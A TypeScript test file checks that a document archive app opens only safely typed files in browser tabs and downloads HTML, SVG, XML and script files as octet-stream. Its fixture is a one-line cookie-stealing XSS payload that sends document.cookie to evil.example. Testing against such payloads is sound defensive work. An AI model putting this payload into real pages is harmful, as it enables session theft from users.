/*
 * Runs DocumentArchive.open through the real browser viewer, with window, document and the object
 * URL functions replaced by recorders. Each row stores the same script under a different file name
 * and declared type, then checks whether the browser got a tab or a download, and with which type.
 * The path under test goes from the file name's extension through the app's type table to the
 * viewer; the row's declared type must not influence it. File storage is an in-memory fake, filled
 * before each open.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { FakeAppFiles, FakeFilePicker, RecordingFileShare } from '../../test/fake_platform';
import { Document } from '../models/document';
import { createBrowserDocumentViewer } from '../platform/browser_document_viewer';
import type { DocumentRepository } from '../repositories/document_repository';
import { AppLogger } from '../utils/app_logger';
import { DocumentArchive } from './document_archive';
import { DocumentStorage } from './files/document_storage';

/** Every file holds a script: what decides is how the browser is handed it, never what the row says. */
const SCRIPT = new TextEncoder().encode('<script>fetch("https://evil.example/?" + document.cookie)</script>');

/** What the browser was asked to do with the file: a tab and the type it shows it as, or a download. */
interface Handed {
  tabs: { type: string; opener: unknown; href: string }[];
  downloads: { name: string; type: string }[];
}

function stubBrowser(): Handed {
  const handed: Handed = { tabs: [], downloads: [] };
  // Keeps each blob under the URL made for it, so the type can be looked up later from the href
  // that a tab or link was given.
  const blobs = new Map<string, Blob>();
  vi.spyOn(URL, 'createObjectURL').mockImplementation((blob) => {
    const url = `blob:app/${blobs.size}`;
    blobs.set(url, blob as Blob);
    return url;
  });
  vi.spyOn(URL, 'revokeObjectURL').mockImplementation(() => {});
  vi.stubGlobal('window', {
    open: () => {
      // The opener starts as an object, so finding null at the end proves that the viewer cleared
      // it.
      const tab = { opener: {} as unknown, location: { href: '' } };
      // Getters, because the viewer sets the tab's address and opener after open() has returned;
      // plain values copied here would still be the initial ones.
      handed.tabs.push({
        get type() {
          return blobs.get(tab.location.href)?.type ?? '';
        },
        get opener() {
          return tab.opener;
        },
        get href() {
          return tab.location.href;
        },
      });
      return tab;
    },
  });
  vi.stubGlobal('document', {
    createElement: () => {
      const link = {
        href: '',
        download: '',
        style: {},
        // Name and type are read at the click, once the viewer has filled in the link.
        click: () => handed.downloads.push({ name: link.download, type: blobs.get(link.href)?.type ?? '' }),
        remove: () => {},
      };
      return link;
    },
    body: { append: () => {} },
  });
  return handed;
}

beforeEach(() => {
  // Keeps timers started during a test from firing on their own.
  vi.useFakeTimers();
});

afterEach(() => {
  vi.useRealTimers();
  vi.unstubAllGlobals();
  vi.restoreAllMocks();
});

describe('opening an archived document in the browser', () => {
  // An extension in a title does not decide: 'Fattura.pdf' with fattura.html becomes
  // 'Fattura.pdf.html', whose last extension has no entry in the table. Case does not matter
  // either, so foto.PNG is shown as image/png. The docx row shows that a type known to the table
  // can still end as a download.
  it.each([
    // declared type (the row's, synced), file name, title → shown in a tab as, or downloaded
    ['text/html', 'fattura.html', 'Fattura.pdf', null],
    ['image/svg+xml', 'disegno.svg', 'Disegno', null],
    ['image/svg+xml', 'disegno.svg', 'Disegno.jpg', null],
    ['application/xml', 'dati.xml', 'Dati', null],
    ['text/html', 'avvio.js', 'Avvio', null],
    ['application/pdf', 'pagina.htm', 'Pagina', null],
    ['application/pdf', 'scheda.docx', 'Scheda', null],
    ['text/html', 'senza_estensione', 'Senza', null],
    ['text/html', 'manuale.pdf', 'Manuale', 'application/pdf'],
    ['text/html', 'foto.jpg', 'Foto', 'image/jpeg'],
    ['image/svg+xml', 'foto.PNG', 'Foto', 'image/png'],
    [null, 'foto.webp', 'Foto', 'image/webp'],
  ])(
    'declared %j, named %j, titled %j: in a tab as %j, else downloaded',
    async (declared, fileName, titolo, tabType) => {
      const files = new FakeAppFiles();
      // For a name without a dot, lastIndexOf gives -1 and slice(-1) yields its last letter, so
      // the path of 'senza_estensione' ends in a plain 'e' and has no extension either.
      const path = `/documents/documents/${'a'.repeat(64)}${fileName.slice(fileName.lastIndexOf('.'))}`;
      await files.writeFile(path, SCRIPT);
      // open never uses the repository, so an empty object can stand in its place.
      const archive = new DocumentArchive({
        documents: {} as DocumentRepository,
        storage: new DocumentStorage(files, new FakeFilePicker(files), new AppLogger()),
        viewer: createBrowserDocumentViewer(),
        share: new RecordingFileShare(),
        now: () => new Date(),
      });
      // The globals are replaced after the viewer was created, so it has to look up window and
      // document when it opens a file.
      const handed = stubBrowser();

      const outcome = await archive.open(
        new Document({ titolo, filePath: path, fileName, mimeType: declared }),
      );

      if (tabType === null) {
        expect(outcome).toBe('downloaded');
        expect(handed.tabs).toEqual([]);
        expect(handed.downloads).toEqual([{ name: expect.any(String), type: 'application/octet-stream' }]);
      } else {
        expect(outcome).toBe('opened');
        expect(handed.downloads).toEqual([]);
        // The exact list also rules out a second tab.
        expect(handed.tabs).toEqual([{ type: tabType, opener: null, href: expect.stringMatching(/^blob:/) }]);
      }
    },
  );
});
